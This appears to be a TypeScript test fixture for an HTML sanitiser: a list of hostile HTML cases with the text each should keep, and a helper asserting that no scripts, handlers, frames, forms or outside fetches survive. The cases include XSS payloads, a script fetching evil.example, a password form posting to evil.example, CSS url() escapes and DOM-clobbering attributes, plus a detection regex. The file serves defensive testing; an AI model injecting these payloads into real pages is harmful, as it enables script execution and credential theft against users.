// Hostile server HTML, shared by the sanitiser's tests and every page or
// module that draws server HTML: each case with the text that must remain.
import { expect } from 'vitest';

export const HOSTILE_HTML: [name: string, html: string, text: string][] = [
  ['a picture with an error handler', '<img src=x onerror=alert(1)>', ''],
  ['a script inside SVG', '<p>前</p><svg><script>alert(1)</script></svg>', '前'],
  ['a script', '<script>fetch("https://evil.example/")</script>文', '文'],
  ['a javascript: link', '<a href="javascript:alert(1)">点我</a>', '点我'],
  ['a javascript: link in mixed case and spaces', '<a href="  JaVaScRiPt:alert(1)">点我</a>', '点我'],
  ['a vbscript: link', '<a href="vbscript:msgbox(1)">点我</a>', '点我'],
  ['a protocol-relative link', '<a href="//evil.example/login">登录</a>', '登录'],
  ['a protocol-relative picture', '<img src="//evil.example/t.gif">', ''],
  ['a data: page link', '<a href="data:text/html,<script>alert(1)</script>">看</a>', '看'],
  ['an SVG picture as data', '<img src="data:image/svg+xml,<svg onload=alert(1)>">', ''],
  ['a frame', '<iframe src="https://evil.example/"></iframe>文', '文'],
  [
    'a form',
    '<form action="https://evil.example/"><input name="password"><button>提交</button></form>',
    '提交',
  ],
  ['a style sheet', '<style>body{display:none}</style>正文', '正文'],
  ['a style that fetches an address', '<p style="background:url(https://evil.example/t.gif)">字</p>', '字'],
  ['a style that runs a javascript: address', '<p style="background:url(javascript:alert(1))">字</p>', '字'],
  [
    'a style hiding url() behind an escape',
    '<p style="background:u\\72l(https://evil.example/)">字</p>',
    '字',
  ],
  ['a click handler', '<p onclick="alert(1)">字</p>', '字'],
  ['a forged style carrier', '<p data-kx-style="background:url(https://evil.example/t.gif)">字</p>', '字'],
  ['a MathML link', '<math><mi xlink:href="javascript:alert(1)">x</mi></math>', ''],
  ['an element named to shadow the page', '<img name="body" id="app" src="https://img.example/a.png">', ''],
  [
    'a link that names its own window',
    '<a href="https://shop.example/" target="_self" rel="opener">去</a>',
    '去',
  ],
];

/** Every element drawn in the box, with each attribute as "tag name=value". */
function drawnAttributes(box: Element): string[] {
  return [...box.querySelectorAll('*')].flatMap((el) =>
    [...el.attributes].map((attr) => `${el.tagName.toLowerCase()} ${attr.name}=${attr.value}`),
  );
}

/** Nothing in the box can run, fetch, shadow the page or leave through the opener; the text remains. */
export function expectHarmless(box: Element, text: string): void {
  expect(box.querySelectorAll('script, svg, math, iframe, form, input, button, style')).toHaveLength(0);
  for (const attribute of drawnAttributes(box)) {
    expect(attribute).not.toMatch(
      / on\w+=| id=| name=|style=.*url|javascript:|vbscript:|evil\.example|=_self|=opener/i,
    );
    expect(attribute).not.toMatch(/ (?:src|href)=(?!https?:\/\/|data:image\/png|mailto:|tel:|\/pages\/)/);
  }
  expect(box.textContent?.trim()).toBe(text);
}
